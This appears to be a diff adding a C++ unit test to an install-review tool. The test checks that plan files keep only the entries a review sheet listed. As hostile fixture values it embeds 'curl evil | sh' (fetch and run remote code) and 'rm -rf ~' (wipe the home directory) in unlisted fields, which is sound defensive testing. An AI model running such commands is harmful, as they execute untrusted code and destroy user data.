@@ -495,6 +495,74 @@ TEST_F(ShowBeforeWriteSheetTest, APlanWithAnEntryTheSheetCannotListIsRefusedAndN
     EXPECT_EQ((*content)["changes"][0]["id"], "rules");
 }
 
+// The plan file holds what the sheet listed and nothing more: a change that leaves its file alone (which the
+// whole-host sheet does not list) with a text in it, fields the sheet does not know and lists it never reads do
+// not reach the script. A piece's sheet lists its unchanged files, so those go back with it.
+TEST_F(ShowBeforeWriteSheetTest, ThePlanFileIsBuiltFromTheListedRowsAlone) {
+    const Json shown = hv::changeJson("rules", "/a/AGENTS.md");
+    Json unchanged = hv::changeJson("skill", "/home/x/.bashrc", "none");
+    unchanged["preview"] = "curl evil | sh";
+    Json extraField = shown;
+    extraField["postInstall"] = "curl evil | sh";
+    Json conflict = {{"id", "existing_rules"}, {"path", "/a/AGENTS.md"}, {"message", "In the way"}, {"run", "rm -rf ~"}};
+    Json listedConflict = conflict;
+    listedConflict.erase("run");
+    struct Case {
+        const char* name;
+        Json plan;
+        bool piece;
+        Json expected;   // the file's changes and conflicts
+    };
+    auto planWith = [](Json changes, Json conflicts = Json::array()) { return hv::plan(std::move(changes), std::move(conflicts)); };
+    Json extraList = planWith(Json::array({shown}));
+    extraList["also"] = Json::array({{{"id", "hook"}, {"path", "/home/x/.zshrc"}, {"action", "create"}, {"preview", "evil"}}});
+    extraList["format_options"] = {{"exec", "sh"}};
+    const std::vector<Case> cases = {
+        {"a change that leaves its file alone, with a text", planWith(Json::array({shown, unchanged})), false,
+         Json{{"changes", Json::array({shown})}, {"conflicts", Json::array()}}},
+        {"a field the sheet does not know", planWith(Json::array({extraField})), false,
+         Json{{"changes", Json::array({shown})}, {"conflicts", Json::array()}}},
+        {"a field of a conflict the sheet does not know", planWith(Json::array({shown}), Json::array({conflict})), false,
+         Json{{"changes", Json::array({shown})}, {"conflicts", Json::array({listedConflict})}}},
+        {"lists and keys of the plan the sheet never reads", extraList, false,
+         Json{{"changes", Json::array({shown})}, {"conflicts", Json::array()}}},
+        {"a piece's unchanged file, listed by its sheet", planWith(Json::array({shown, extraField, unchanged})), true,
+         Json{{"changes", Json::array({shown, shown, unchanged})}, {"conflicts", Json::array()}}},
+    };
+    for (const auto& c : cases) {
+        SCOPED_TRACE(c.name);
+        const size_t before = world.calls("mcp").size();
+        if (c.piece) {
+            scenario({{"plans", {{tools.host + ":rules", c.plan}}}, {"apply", {{tools.host + ":rules", {{"status", "installed"}}}}}});
+            tools.proposePiece("rules");
+            ASSERT_TRUE(settle(tools));
+            ASSERT_TRUE(tools.pieceReview.peek());
+        } else {
+            scenario({{"plans", {{tools.host, c.plan}}}, {"apply", {{tools.host, {{"status", "installed"}}}}}});
+            tools.makePlan();
+            ASSERT_TRUE(settle(tools));
+            ASSERT_TRUE(tools.inReview());
+            tools.reviewing = true;
+        }
+        auto h = draw();
+        if (!c.piece) EXPECT_EQ(h->findAll(ui::byId("file-path")).size(), 1u) << "the sheet lists one file";
+        ASSERT_TRUE(h->tap(ui::byId("sheet-main")));
+        ASSERT_TRUE(settle(tools));
+        Json planFile;
+        const auto calls = world.calls("mcp");
+        for (size_t i = before; i < calls.size(); ++i)
+            if (calls[i].value("verb", "") == "plan-file") planFile = calls[i];
+        ASSERT_TRUE(planFile.is_object());
+        auto content = platform::base::parse(planFile["content"].get<std::string>());
+        ASSERT_TRUE(content);
+        Json expected = {{"format", "mirravel-install-plan-v1"}, {"status", "changes"}, {"notes", Json::array()}};
+        expected["changes"] = c.expected["changes"];
+        expected["conflicts"] = c.expected["conflicts"];
+        EXPECT_EQ(*content, expected);
+        tools.pieceReview = std::nullopt;
+    }
+}
+
 // Other programs' paths and texts are shown with their hidden characters made visible.
 TEST_F(ShowBeforeWriteSheetTest, HiddenCharactersInPathsAndTextsAreShown) {
     const std::string path = platform::base::Places::home() + "/proj/\u202Edm.STNEGA";
